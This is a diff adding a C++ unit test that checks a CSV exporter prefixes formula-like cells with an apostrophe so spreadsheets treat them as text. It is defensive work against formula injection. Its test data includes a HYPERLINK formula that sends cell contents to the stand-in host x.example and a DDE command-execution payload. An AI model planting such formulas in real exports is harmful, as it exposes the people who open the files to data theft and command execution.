@@ -62,6 +62,46 @@ TEST_F(OutputFilesTest, CsvRowsFollowTheVerticalPositionsOfTheCells)
     }
 }
 
+TEST_F(OutputFilesTest, CsvCellsThatASpreadsheetWouldRunAreWrittenAsText)
+{
+    struct Case
+    {
+        QString text;
+        QString cell;
+    };
+    const Case cases[] = {
+        {QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"),
+         QStringLiteral("'=HYPERLINK('http://x.example/?'&A1,'Click')")},
+        {QStringLiteral("+1+cmd|' /C calc'!A0"), QStringLiteral("'+1+cmd|' /C calc'!A0")},
+        {QStringLiteral("@SUM(A1:A9)"), QStringLiteral("'@SUM(A1:A9)")},
+        {QStringLiteral("-2+3"), QStringLiteral("'-2+3")},
+        {QStringLiteral("-A1"), QStringLiteral("'-A1")},
+        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
+        {QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1")},
+        {QStringLiteral("\n=1+1"), QStringLiteral("'\n=1+1")},
+        {QStringLiteral("-"), QStringLiteral("'-")},
+        {QStringLiteral("=========="), QStringLiteral("'==========")},
+        {QStringLiteral("-12.50 DR"), QStringLiteral("'-12.50 DR")},
+        {QStringLiteral("-1.2.3"), QStringLiteral("'-1.2.3")},
+        // Figures stay figures.
+        {QStringLiteral("-12.50"), QStringLiteral("-12.50")},
+        {QStringLiteral("-1,900.00"), QStringLiteral("-1,900.00")},
+        {QStringLiteral("+12"), QStringLiteral("+12")},
+        {QStringLiteral("-.5"), QStringLiteral("-.5")},
+        {QStringLiteral("-5%"), QStringLiteral("-5%")},
+        {QStringLiteral("164,000.00"), QStringLiteral("164,000.00")},
+        // Nothing else changes.
+        {QStringLiteral("Smith = Jones"), QStringLiteral("Smith = Jones")},
+        {QStringLiteral(" =1+1"), QStringLiteral(" =1+1")},
+        {QStringLiteral("'quoted"), QStringLiteral("'quoted")},
+        {QString(), QString()},
+    };
+    for (const Case &c : cases)
+        EXPECT_EQ(csvOf({setUp(), text(1, 250, 500, c.text)}),
+                  QLatin1Char('"') + c.cell + QStringLiteral("\"\r\n"))
+            << c.text.toStdString();
+}
+
 TEST_F(OutputFilesTest, CsvTakesOnlyCellsAndAnInvoiceGivesAnEmptyFile)
 {
     EXPECT_EQ(csvOf({setUp(), text(1, 250, 500, QStringLiteral("shown only"), false, 8, QLatin1Char('D')),
